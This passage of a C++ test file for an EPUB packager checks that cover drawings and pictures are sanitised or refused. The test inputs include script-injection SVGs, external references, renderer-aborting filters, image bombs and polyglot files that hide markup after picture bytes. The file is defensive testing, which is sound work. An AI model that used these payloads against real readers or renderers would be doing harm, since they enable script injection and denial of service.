       "image/jpeg",
       "<script>alert(1)</script><rect",
       {},
       {},
       true},
      {"a foreign root holding a drawing",
       "image/png",
       "",
       {},
       {},
       true,
       "<x xmlns=\"urn:x\"><svg:svg xmlns:svg=\"http://www.w3.org/2000/svg\" width=\"60\" height=\"90\">"
       "<svg:script>alert(1)</svg:script><svg:rect width=\"60\" height=\"90\"/></svg:svg></x>"},
      {"a drawing declared as a raster", "image/png", "<script>alert(1)</script>" + rect, {"alert"}, {}},
      // Only the root is the drawing: what the reader accepts after it is not packed.
      {"a script after the drawing",
       "image/svg+xml",
       "",
       {"alert"},
       {},
       false,
       head + rect + "</svg><script>alert(1)</script>"},
      {"a second drawing after the first",
       "image/svg+xml",
       "",
       {},
       {},
       false,
       head + rect + "</svg>" + head +
           "<image href=\"https://example.org/t.png\" width=\"9\" height=\"9\"/></svg>"},
      {"a link prefix bound to another namespace",
       "image/svg+xml",
       "<image xmlns:xlink=\"http://ns.adobe.com/Extensibility/1.0/\" "
       "xlink:href=\"https://example.org/t.png\" "
       "width=\"9\" height=\"9\"/>" +
           rect,
       {},
       {}},
      {"a picture in a style that is no picture",
       "image/svg+xml",
       "<rect width=\"60\" height=\"90\" "
       "style=\"mask-image:url(data:image/png;base64,bm90IGEgcGljdHVyZQ==)\"/>",
       {},
       {},
       true},
      {"a text in windows-1252",
       "image/svg+xml",
       "",
       {},
       {"Caf\xC3\xA9"},
       false,
       "<?xml version=\"1.0\" encoding=\"windows-1252\"?>" + head + "<text y=\"9\">Caf\xE9</text>" + rect +
           "</svg>"},
      // A drawing inside the drawing is cleaned by the same rules: kept when harmless, refused when
      // it reaches outside (no longer refused for the "data:" address alone).
      {"a harmless drawing embedded as a picture",
       "image/svg+xml",
       "<image width=\"60\" height=\"90\" xlink:href=\"data:image/svg+xml;base64," +
           base64_encode(head + rect + "</svg>") + "\"/>" + rect,
       {},
       {"<image width=\"60\" height=\"90\" xlink:href=\"data:image/svg+xml;base64,"}},
      {"an embedded drawing reaching outside",
       "image/svg+xml",
       "<image width=\"60\" height=\"90\" href=\"data:image/svg+xml;base64," +
           base64_encode(head +
                         "<image href=\"https://example.org/t.png\" width=\"9\" height=\"9\"/></svg>") +
           "\"/>" + rect,
       {},
       {},
       true},
      {"a convolution the renderer would abort on",
       "image/svg+xml",
       "<filter id=\"f\"><feConvolveMatrix order=\"100\" kernelMatrix=\"" + kernel + "\"/></filter>" + rect,
       {},
       {},
       true,
       "",
       "The drawing cover.svg cannot go into the EPUB: it has a convolution filter larger than 20 by 20, "
       "which "
       "cannot be drawn safely. Make the filter smaller and put the drawing in again."},
      // Each refusal says what is wrong: the kernel's count, the nesting, not a size or a way out.
      {"a convolution whose kernel does not match its order",
       "image/svg+xml",
       "<filter id=\"f\"><feConvolveMatrix order=\"3\" kernelMatrix=\"1 1 1\"/></filter>" + rect,
       {},
       {},
       true,
       "",
       "The drawing cover.svg cannot go into the EPUB: it has a convolution filter whose kernel does not "
       "hold as many numbers as its order asks, which cannot be drawn safely. Mend the filter and put the "
       "drawing in again."},
      {"drawings inside drawings four deep",
       "image/svg+xml",
       nested_drawing(4, rect),
       {},
       {},
       true,
       "",
       "The drawing cover.svg cannot go into the EPUB: it holds drawings inside drawings more than three "
       "deep. Save the innermost ones as PNG pictures and put the drawing in again."},
      {"drawings inside drawings three deep",
       "image/svg+xml",
       nested_drawing(3, rect) + rect,
       {},
       {"<image"}},
      // A label's words are no CSS, whatever function names they hold.
      {"a label naming CSS functions",
       "image/svg+xml",
       "<g aria-label=\"image(x) src(y) @import z\">" + rect + "</g>",
       {},
       {"aria-label"}},
      {"a compressed drawing",
       "image/svg+xml",
       "",
       {},
       {},
       true,
       std::string("\x1F\x8B\x08\x00\x00\x00\x00", 7),
       "The drawing cover.svg cannot go into the EPUB: it is compressed (an SVGZ file). Save it as a plain "
       "SVG "
       "drawing and put it in again."},
      {"a drawing past the size limit",
       "image/svg+xml",
       "",
       {},
       {},
       true,
       head + rect + std::string(33'000'000, ' ') + "</svg>",
       "The drawing cover.svg cannot go into the EPUB: it is larger than 32 MB. Simplify the drawing or save "
       "it as a PNG or JPEG picture and put it in again."},
  };
  fs::create_directories(folder / "assets");
  book.metadata.cover_image_asset_id = "cov";
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc)
        << (c.whole.empty() ? "\xEF\xBB\xBF<svg xmlns=\"http://www.w3.org/2000/svg\" "
                              "xmlns:xlink=\"http://www.w3.org/1999/xlink\" width=\"60\" height=\"90\">" +
                                  c.inner + "</svg>"
                            : c.whole);
    book.assets = {{"cov", "cover.svg", c.type, "A drawn harbour", std::nullopt, std::nullopt}};
    EpubPackageRequest request;
    request.book = &book;
    request.project = folder;
    request.output = folder / "hostile.epub";
    fs::remove(request.output);
    auto written = write_epub_package(request);
    if (c.refused) {
      EXPECT_FALSE(fs::exists(request.output));
      if (written) {
        ADD_FAILURE() << "packed";
        continue;
      }
      EXPECT_EQ(
          written.error(),
          c.refusal.empty()
              ? "The drawing cover.svg cannot go into the EPUB: it cannot be read, or it refers to files or "
                "addresses outside itself. Replace it with a drawing that holds everything it shows."
              : c.refusal);
      continue;
    }
    ASSERT_TRUE(written) << written.error();
    expect_clean(request.output);
    auto zip = archive::ZipArchive::open_file(request.output);
    ASSERT_TRUE(zip) << zip.error();
    const auto packed = zip->read("OEBPS/images/cover.svg");
    ASSERT_TRUE(packed);
    for (const std::string& text : c.gone)
      EXPECT_EQ(packed->find(text), std::string::npos) << text << "\n" << *packed;
    for (const char* text : {"example.org", "javascript", "script"})
      EXPECT_EQ(packed->find(text), std::string::npos) << text << "\n" << *packed;
    for (const std::string& text : c.kept)
      EXPECT_NE(packed->find(text), std::string::npos) << text << "\n" << *packed;
    EXPECT_NE(packed->find("<rect"), std::string::npos) << *packed;
    const auto opf = zip->read("OEBPS/content.opf");
    ASSERT_TRUE(opf);
    EXPECT_NE(opf->find("href=\"images/cover.svg\" media-type=\"image/svg+xml\""), std::string::npos) << *opf;
  }
}

// A picture whose declared type is not what its bytes are is typed by its bytes, so reading
// systems take it: a JPEG declared as a PNG, a PNG declared as a drawing (once refused as an
// unreadable drawing).
TEST_F(EpubTextPackage, APictureIsTypedInThePackageByWhatItsBytesAre) {
  domain::RgbaPicture picture{40, 60, std::vector<std::uint8_t>(40 * 60 * 4, 0x80)};
  for (std::size_t i = 3; i < picture.pixels.size(); i += 4) picture.pixels[i] = 0xff;
  struct Case {
    std::string bytes;
    std::string name;
    const char* declared;
    const char* packed;
    std::string bytes_packed = {};  // when the bytes packed are known
  };
  fs::create_directories(folder / "assets");
  const fs::path gif = folder / "made.gif";
  EXPECT_EQ(
      test_support::run_tool("convert -size 4x4 xc:#246 " + test_support::shell_quote(gif.string())).status,
      0);
  std::ifstream gif_in(gif, std::ios::binary);
  const std::string gif_bytes((std::istreambuf_iterator<char>(gif_in)), std::istreambuf_iterator<char>());
  const std::string jpeg = *shrink::encode_jpeg(picture, 90);
  const std::string thumbnail =
      *shrink::encode_jpeg(domain::RgbaPicture{4, 4, std::vector<std::uint8_t>(64, 0xff)}, 90);
  const std::size_t app1 = 2 + 6 + thumbnail.size();
  const std::string with_thumbnail = jpeg.substr(0, 2) + "\xFF\xE1" + static_cast<char>(app1 >> 8) +
                                     static_cast<char>(app1 & 0xFF) + std::string("Exif\0\0", 6) + thumbnail +
                                     jpeg.substr(2);
  // Markup after a picture's end is no part of it and is not packed.
  const std::string markup = "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>";
  const std::vector<Case> cases = {
      {*shrink::encode_jpeg(picture, 90), "cover.png", "image/png", "image/jpeg"},
      {*domain::encode_png(picture), "cover.svg", "image/svg+xml", "image/png"},
      {*domain::encode_png(picture) + markup, "cover.svg", "image/svg+xml", "image/png"},
      {gif_bytes + markup, "cover.gif", "image/gif", "image/gif"},
      {jpeg + markup, "cover.jpg", "image/jpeg", "image/jpeg", jpeg},
      // A thumbnail's own end inside the picture's header is not the picture's end.
      {with_thumbnail + markup, "cover.jpg", "image/jpeg", "image/jpeg", with_thumbnail}};
  book.metadata.cover_image_asset_id = "cov";
  for (const Case& c : cases) {
    SCOPED_TRACE(c.declared);
    std::ofstream(folder / "assets" / c.name, std::ios::binary | std::ios::trunc) << c.bytes;
    book.assets = {{"cov", c.name, c.declared, "The harbour", std::nullopt, std::nullopt}};
    const auto file = write("typed.epub");
    ASSERT_TRUE(file);
    // The file keeps the name the book's pages use; epubcheck only warns that it does not fit.
    const test_support::ToolRun check = epubcheck(*file);
    EXPECT_EQ(check.status, 0) << check.out;
    EXPECT_EQ(check.out.find("ERROR"), std::string::npos) << check.out;
    auto zip = archive::ZipArchive::open_file(*file);
    ASSERT_TRUE(zip) << zip.error();
    const auto opf = zip->read("OEBPS/content.opf");
    ASSERT_TRUE(opf);
    EXPECT_NE(opf->find("href=\"images/" + c.name + "\" media-type=\"" + c.packed + "\""), std::string::npos)
        << *opf;
    const auto packed = zip->read("OEBPS/images/" + c.name);
    ASSERT_TRUE(packed);
    EXPECT_EQ(packed->find("script"), std::string::npos);
    if (!c.bytes_packed.empty()) {
      EXPECT_TRUE(*packed == c.bytes_packed) << packed->size();
    }
  }
}

// A BMP or TIFF picture, which an EPUB may not carry, goes in as the PNG it shows; a file that is
// no picture, or a BMP past the size limits, is refused in words. None is packed under the PNG
// type it was declared with.
TEST_F(EpubTextPackage, ABitmapPictureIsPackedAsPngAndNoOtherFileUnderAFalseType) {
  fs::create_directories(folder / "assets");
  const fs::path made = folder / "made";
  const auto drawn = [&](const std::string& format) {
    EXPECT_EQ(test_support::run_tool("convert -size 4x4 xc:#246 " + format + ":" +
                                     test_support::shell_quote(made.string()))
                  .status,
              0);
    std::ifstream in(made, std::ios::binary);
    return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  };
  // The same BMP claiming 30,000 pixels a side.
  std::string bomb = drawn("bmp");
  for (std::size_t at : {18u, 22u}) bomb.replace(at, 4, std::string("\x30\x75\0\0", 4));
  const std::string refused = "The picture cover.png cannot go into the EPUB: ";
  const std::pair<std::string, std::string> cases[] = {
      {drawn("bmp"), ""},
      {drawn("tiff"), ""},
      {bomb, refused + "it is a BMP picture that cannot be read, or one past 8192 pixels a side. Save it as "
                       "PNG or JPEG and put it in again."},
      {"plain words", refused +
                          "it is not a PNG, JPEG, GIF, WebP, BMP or TIFF picture, nor a drawing. Replace "
                          "it with a picture in one of these formats."},
      // A picture's signature before markup, with no picture behind it.
      {"GIF89a<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>",
       refused + "it is damaged and cannot be read. Save it again as PNG or JPEG and put it in again."}};
  book.metadata.cover_image_asset_id = "cov";
  book.assets = {{"cov", "cover.png", "image/png", "The harbour", std::nullopt, std::nullopt}};
  for (const auto& [bytes, message] : cases) {
    SCOPED_TRACE(message);
    std::ofstream(folder / "assets" / "cover.png", std::ios::binary | std::ios::trunc) << bytes;
    EpubPackageRequest request;
    request.book = &book;
    request.project = folder;
    request.output = folder / "bitmap.epub";
    fs::remove(request.output);
    auto written = write_epub_package(request);
    if (!message.empty()) {
      ASSERT_FALSE(written);
      EXPECT_EQ(written.error(), message);
      EXPECT_FALSE(fs::exists(request.output));
      continue;
    }
    ASSERT_TRUE(written) << written.error();
    expect_clean(request.output);
    auto zip = archive::ZipArchive::open_file(request.output);
    ASSERT_TRUE(zip) << zip.error();
    const auto opf = zip->read("OEBPS/content.opf");
    ASSERT_TRUE(opf);
    EXPECT_NE(opf->find("href=\"images/cover.png\" media-type=\"image/png\""), std::string::npos) << *opf;
    const auto packed = zip->read("OEBPS/images/cover.png");
    ASSERT_TRUE(packed);
    const auto pixels = domain::decode_raster_rgba(*packed);
    ASSERT_TRUE(pixels);
    EXPECT_EQ(pixels->width, 4u);
    EXPECT_EQ(std::vector<std::uint8_t>(pixels->pixels.begin(), pixels->pixels.begin() + 4),
              (std::vector<std::uint8_t>{0x22, 0x44, 0x66, 0xff}));
  }
}

// The document as a list of lines, one per element (its name and attributes in order) and one
// per text, blank texts too: what a rewrite may not change. The data of an embedded picture is
// left to the drawing.
std::vector<std::string> document_lines(const std::string& text) {
  pugi::xml_document document;
  EXPECT_TRUE(document.load_string(text.c_str(), pugi::parse_default | pugi::parse_ws_pcdata));
  std::vector<std::string> lines;
  struct Walker : pugi::xml_tree_walker {
    std::vector<std::string>* lines;
    bool for_each(pugi::xml_node& node) override {
      std::string line = node.type() == pugi::node_element ? std::string("<") + node.name() : node.value();
      for (pugi::xml_attribute attribute : node.attributes()) {
        std::string value = attribute.value();
        if (value.starts_with("data:image/png;base64,")) value = "data:image/png;base64,…";
        line += std::string(" ") + attribute.name() + "=" + value;
      }
      lines->push_back(line);
      return true;
    }
  } walker;
  walker.lines = &lines;
  document.traverse(walker);
  return lines;
}

// An ordinary Inkscape drawing (gradients, a clip path, uses of one shape by either link, an
// embedded PNG, the editor's notes and metadata, two words in spans a blank apart) goes in whole:
// every element, attribute and text, and rsvg-convert draws the packed file pixel for pixel, alpha
// and all, as the author's.
TEST_F(EpubTextPackage, AnOrdinaryDrawingIsPackedWhole) {
  const fs::path source = fs::path(SORVEL_SOURCE_DIR) / "tests/fixtures/pictures/inkscape-harbour.svg";
  fs::create_directories(folder / "assets");
  fs::copy_file(source, folder / "assets" / "harbour.svg");
  book.assets = {{"cov", "harbour.svg", "image/svg+xml", "The harbour at dusk", std::nullopt, std::nullopt}};
  book.metadata.cover_image_asset_id = "cov";
  const auto file = write("harbour.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  const auto packed = zip->read("OEBPS/images/harbour.svg");
  ASSERT_TRUE(packed);
  std::ifstream in(source, std::ios::binary);
  const std::string original((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_EQ(document_lines(*packed), document_lines(original));

  std::ofstream(folder / "packed.svg", std::ios::binary) << *packed;
  const auto draw = [&](const fs::path& svg, const std::string& png) {
    return test_support::run_tool("rsvg-convert -o " + test_support::shell_quote((folder / png).string()) +
                                  " " + test_support::shell_quote(svg.string()));
  };
  ASSERT_EQ(draw(source, "original.png").status, 0);
  ASSERT_EQ(draw(folder / "packed.svg", "packed.png").status, 0);
  const auto pixels = [&](const char* png) {
    std::ifstream file(folder / png, std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(file)), std::istreambuf_iterator<char>());
    return domain::decode_raster_rgba(bytes);
  };
  const auto original_pixels = pixels("original.png");
  const auto packed_pixels = pixels("packed.png");
  ASSERT_TRUE(original_pixels && packed_pixels);
  EXPECT_EQ(packed_pixels->width, original_pixels->width);
  EXPECT_TRUE(packed_pixels->pixels == original_pixels->pixels);
}

}  // namespace
}  // namespace sorvel::exporting
